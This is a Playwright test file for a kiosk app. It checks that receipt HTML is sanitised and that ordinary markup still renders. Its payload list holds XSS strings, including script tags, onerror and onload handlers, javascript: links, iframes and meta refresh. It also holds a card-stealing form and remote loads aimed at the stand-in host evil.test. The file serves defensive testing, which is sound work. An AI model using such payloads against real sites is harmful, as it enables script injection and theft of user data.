import { expect, test, type Page } from '@playwright/test'
import { kioskUser, queueReceipt, received, resetServer, startKiosk } from './support'

// Each payload tries to run code (setting window.pwned or opening a dialog), to navigate, to reach
// another host, or to cover the app; none of it may work.
const payloads: [name: string, html: string][] = [
  ['a script', `<script>window.pwned = 'script'; alert('script')</script>`],
  ['an image error handler', `<img src="x" onerror="window.pwned = 'img'; alert('img')">`],
  ['an svg load handler', `<svg onload="window.pwned = 'svg'"><circle r="4" /></svg>`],
  ['a javascript: link', `<a href="javascript:window.pwned = 'link'">tap the link</a>`],
  [
    'frames',
    `<iframe src="javascript:top.pwned = 'iframe'"></iframe>` +
      `<iframe srcdoc="<script>top.pwned = 'srcdoc'</script>"></iframe>` +
      `<object data="http://evil.test/o"></object><embed src="http://evil.test/e">`,
  ],
  [
    'a meta refresh',
    `<meta http-equiv="refresh" content="0;url=javascript:window.pwned = 'meta'">` +
      `<meta http-equiv="refresh" content="0;url=http://evil.test/">`,
  ],
  [
    'a form',
    `<form action="http://evil.test/steal"><input name="card" value="4242"><button>Pay</button></form>`,
  ],
  [
    'remote styles and images',
    `<link rel="stylesheet" href="http://evil.test/x.css"><style>@import url(http://evil.test/i.css);</style>` +
      `<div style="background: url(http://evil.test/bg.png)">bg</div><table background="http://evil.test/t.png"><tr><td>t</td></tr></table>` +
      `<img src="x.png" srcset="http://evil.test/s.png 2x"><video poster="http://evil.test/p.png"></video>`,
  ],
  [
    'a style that hides the body',
    `<style>html, body, * { display: none !important; }` +
      ` :host { position: fixed !important; inset: 0 !important; z-index: 2147483647 !important; background: red !important; }</style>`,
  ],
  [
    'a fixed cover',
    `<div style="position: fixed; inset: 0; z-index: 2147483647; background: red">cover</div>`,
  ],
]

/**
 * Elements that must be gone from the rendered receipt. Images and style elements are not listed:
 * the rounds judge those by their effects, such as requests, handler attributes or covered
 * buttons.
 */
const activeContent = 'script, iframe, frame, object, embed, meta, link, form, input, button, svg, base'

/**
 * Waits for the events that come after anything a payload could set off on its own: the view's
 * element lines (its content is in place), every image loaded or failed (a load or error handler
 * would have run) and the styles computed (a stylesheet or background image would be requested).
 */
async function receiptSettled(page: Page, linesSinceQueued: () => string[]) {
  await expect.poll(() => linesSinceQueued().includes('pre')).toBe(true)
  const settled = () =>
    page.evaluate(() => {
      const root = document.querySelector('[data-testid="receipt-html"] > div')?.shadowRoot
      if (!root) return 'the receipt view is gone'
      if (![...root.querySelectorAll('img')].every((image) => image.complete)) return 'an image is loading'
      for (const element of root.querySelectorAll('*')) void getComputedStyle(element).backgroundImage
      return 'settled'
    })
  await expect.poll(settled).toBe('settled')
}

async function receiptShows(page: Page, device: string, html: string) {
  await queueReceipt({ device_name: device, html: `<p>Total <b>9.90</b></p>${html}<pre>thank you</pre>` })
  // Needs the advert screen to be showing, since the look-up rests while a receipt is open; 10 s
  // reach the next one.
  await page.clock.runFor(10_000)
  await expect(page.getByRole('button', { name: 'Sign', exact: true })).toBeVisible()
}

test.beforeEach(async () => {
  await resetServer()
})

test('hostile receipt HTML runs nothing, goes nowhere and leaves the app usable', async ({ page }) => {
  const kiosk = await kioskUser('hostile', { receipt_timeout: 5 })
  const dialogs: string[] = []
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message())
    void dialog.dismiss()
  })
  const foreign: string[] = []
  page.on('request', (request) => {
    const url = new URL(request.url())
    if (url.protocol !== 'data:' && url.protocol !== 'blob:' && url.hostname !== '127.0.0.1') {
      foreign.push(request.url())
    }
  })
  const lines = await startKiosk(page, kiosk)
  const appUrl = page.url()
  // What a payload would leave behind stays, so each receipt's check also covers the ones before.
  const nothingRan = async () => {
    expect(await page.evaluate(() => (window as { pwned?: unknown }).pwned)).toBeUndefined()
    expect(dialogs).toEqual([])
    expect(page.url()).toBe(appUrl)
    expect(page.frames()).toHaveLength(1)
    expect(foreign).toEqual([])
  }

  for (const [name, html] of payloads) {
    await test.step(name, async () => {
      const queuedAt = lines.length
      await receiptShows(page, kiosk.device, html)
      const link = page.getByText('tap the link')
      if (await link.count()) await link.tap()
      await receiptSettled(page, () => lines.slice(queuedAt))

      await nothingRan()
      const left = await page.getByTestId('receipt-html').evaluate((view, selector) => {
        const root = view.querySelector('div')?.shadowRoot
        if (!root) return ['no shadow root']
        const elements = [...root.querySelectorAll('*')]
        return [
          ...[...root.querySelectorAll(selector)].map((element) => element.localName),
          ...elements.flatMap((element) =>
            element.getAttributeNames().filter((attribute) => attribute.startsWith('on')),
          ),
        ]
      }, activeContent)
      expect(left).toEqual([])

      // The buttons are visible and take the touch themselves: nothing of the receipt covers them.
      for (const label of ['Sign', 'Cancel']) {
        const button = page.getByRole('button', { name: label, exact: true })
        await expect(button).toBeVisible()
        await button.tap({ trial: true, timeout: 2000 })
      }
      await page.getByRole('button', { name: 'Cancel', exact: true }).tap()
      await expect(page.getByTestId('advert-page')).toBeVisible()
    })
  }
  // A refresh or a navigation queued by the last receipt has had the cancellation's round trip to act.
  await nothingRan()
  expect((await received()).cancellations).toHaveLength(payloads.length)
})

test('ordinary receipt markup still renders: tables, pre, line breaks, bold and data images', async ({
  page,
}) => {
  const kiosk = await kioskUser('plain', { receipt_timeout: 5 })
  await startKiosk(page, kiosk)
  const dot =
    'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg=='
  await receiptShows(
    page,
    kiosk.device,
    `<table><tr><td>Tea</td><td>2.50</td></tr></table><p>line one<br>line two</p><img alt="dot" width="8" height="8" src="${dot}">`,
  )
  const view = page.getByTestId('receipt-html')
  await expect(view.getByRole('cell', { name: 'Tea' })).toBeVisible()
  await expect(view.getByText('thank you')).toBeVisible()
  await expect(view.locator('b')).toHaveText('9.90')
  await expect(view.locator('br')).toHaveCount(1)
  const image = view.getByRole('img', { name: 'dot' })
  await expect(image).toBeVisible()
  // Gives false while the image loads and 0 if it is broken; 1 is the picture's own width, not the
  // 8 it is drawn at.
  expect(await image.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(1)
  const text = await view
    .locator('p')
    .first()
    .evaluate((p) => {
      // The first paragraph is the Total line that receiptShows puts in front; the weight is that
      // of the paragraph, not of the bold amount inside it.
      const style = getComputedStyle(p)
      return [style.fontFamily, style.fontSize, style.fontWeight]
    })
  expect(text).toEqual(['monospace', '15px', '400'])
})
